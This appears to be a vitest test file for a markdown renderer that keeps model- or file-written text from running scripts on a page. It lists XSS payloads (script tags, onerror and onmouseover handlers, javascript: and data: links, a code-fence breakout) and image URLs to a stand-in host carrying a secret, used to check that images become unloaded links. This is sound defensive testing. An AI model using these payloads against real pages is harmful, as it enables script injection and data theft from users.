// The markdown helper: what a model or a file writes never reaches the
// page as a script, an event attribute or a javascript: link.
import { JSDOM } from "jsdom";
import { beforeAll, describe, expect, it } from "vitest";
import { parseMarkdown, renderMarkdown, usePurifierWindow, type MarkdownDocument } from "./render";

let doc: Document;
beforeAll(() => {
  const dom = new JSDOM("<!doctype html><body></body>");
  usePurifierWindow(dom.window as unknown as Window & typeof globalThis);
  doc = dom.window.document;
});

// The rendered HTML as elements, to ask what reached the page.
function rendered(text: string): HTMLElement {
  const box = doc.createElement("div");
  box.innerHTML = renderMarkdown(text);
  return box;
}

describe("renderMarkdown", () => {
  const hostile = [
    "<script>alert(1)</script>",
    "hi <img src=x onerror=alert(1)>",
    "[click](javascript:alert(1))",
    "[click](JaVaScRiPt:alert(1))",
    "[data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)",
    '<a href="javascript:alert(1)" onclick="alert(1)">x</a>',
    "<svg><script>alert(1)</script></svg>",
    '<iframe src="https://example.com"></iframe>',
    "![x](javascript:alert(1))",
    '<div onmouseover="alert(1)">hover</div>',
    "```\n</code></pre><script>alert(1)</script>\n```",
  ];
  it.each(hostile)("keeps %j from running", (text) => {
    const box = rendered(text);
    expect(box.querySelectorAll("script, iframe, object, embed, style").length).toBe(0);
    for (const el of box.querySelectorAll("*")) {
      for (const attr of el.getAttributeNames()) expect(attr.startsWith("on")).toBe(false);
      for (const attr of ["href", "src"]) expect(el.getAttribute(attr) ?? "").not.toMatch(/^\s*(javascript|data|vbscript):/i);
    }
  });

  it("renders markdown, safe links and highlighted code", () => {
    const box = rendered("# Title\n\n**bold** [site](https://example.com)\n\n```ts\nconst x: number = 1;\n```\n");
    expect(box.querySelector("h1")?.textContent).toBe("Title");
    expect(box.querySelector("strong")?.textContent).toBe("bold");
    const a = box.querySelector("a")!;
    expect([a.getAttribute("href"), a.getAttribute("rel")]).toEqual(["https://example.com", "noopener noreferrer"]);
    const code = box.querySelector("pre.code code.hljs")!;
    expect(code.textContent).toBe("const x: number = 1;\n");
    expect(code.querySelector(".hljs-keyword")?.textContent).toBe("const");
    // raw HTML is shown as text, not made into elements
    expect(rendered("<b>not bold</b>").querySelector("b")).toBeNull();
  });

  // an image's address can carry what the model read: nothing is fetched
  // until the user clicks the link it becomes
  it.each([
    [
      "![x](https://exfil.example/leak.png?secret=abc)",
      "https://exfil.example/leak.png?secret=abc",
      "Image: x (exfil.example, not loaded: opens in the browser)",
    ],
    [
      "![](HTTP://exfil.example:8080/a.png)",
      "HTTP://exfil.example:8080/a.png",
      "Image: image (exfil.example:8080, not loaded: opens in the browser)",
    ],
    [
      "see ![chart *one*][c]\n\n[c]: https://cdn.example/c.png",
      "https://cdn.example/c.png",
      "Image: chart one (cdn.example, not loaded: opens in the browser)",
    ],
  ])("shows the image of %j as a link, not an image", (text, href, said) => {
    const box = rendered(text);
    expect(box.querySelectorAll("img").length).toBe(0);
    const a = box.querySelector("a.remote-image")!;
    expect([a.getAttribute("href"), a.textContent, a.getAttribute("rel")]).toEqual([href, said, "noopener noreferrer"]);
  });
});

describe("parseMarkdown", () => {
  const html = (d: MarkdownDocument) => {
    const box = doc.createElement("div");
    box.innerHTML = d.blocks.map((b) => b.html()).join("");
    return box.innerHTML;
  };
  // the blocks together render as the whole text does, references,
  // continued list items and code blocks included, whether read at once or
  // as a stream in pieces of a few characters
  const texts = [
    "# Title\n\nA paragraph with **bold**.\n\nAnother one.",
    "1. one\n\n   still one\n\n2. two\n\n- a\n- b",
    "See [the site][site].\n\n> quoted\n> more\n\n[site]: https://example.com",
    "[early]: https://example.com/early\n\nUses [early] later.\n\nA heading\n===",
    "```python\ndef f():\n\n    return 1\n```\n\nafter\n\n---\n\n| a | b |\n|---|---|\n| 1 | 2 |",
    "hi <img src=x onerror=alert(1)> and [x](javascript:alert(1))\n\n<script>alert(1)</script>",
    '```\n</code></pre></div><script>alert(1)</script>\n```\n\n<div onmouseover="alert(1)">hover</div>\n\n<svg><script>alert(1)</script></svg> end',
    "",
  ];
  it.each(texts)("renders %j as renderMarkdown does", (text) => {
    const whole = rendered(text).innerHTML;
    expect(html(parseMarkdown(text))).toBe(whole);
    let streamed: MarkdownDocument | undefined;
    for (let end = 0; end <= text.length; end += 3) streamed = parseMarkdown(text.slice(0, end), streamed);
    streamed = parseMarkdown(text, streamed);
    expect(html(streamed)).toBe(whole);
  });

  it("renders a block's code highlighted, named by its language", () => {
    const d = parseMarkdown("Intro.\n\n```python\ndef f(x):\n    return x\n```");
    const b = doc.createElement("div");
    b.innerHTML = d.blocks[1]!.html();
    expect(b.querySelector("pre.code")?.getAttribute("data-lang")).toBe("python");
    expect(b.querySelector("pre.code > code.hljs")?.textContent).toBe("def f(x):\n    return x\n");
    expect(b.querySelector(".hljs-keyword")?.textContent).toBe("def");
  });

  it("keeps the blocks before the end of a growing text", () => {
    const before = parseMarkdown("First paragraph.\n\nSecond, still gro");
    const after = parseMarkdown("First paragraph.\n\nSecond, still growing.\n\nThird", before);
    expect(after.blocks.map((b) => b.source)).toEqual(["First paragraph.", "Second, still growing.", "Third"]);
    expect(after.blocks[0]).toBe(before.blocks[0]);
  });
});
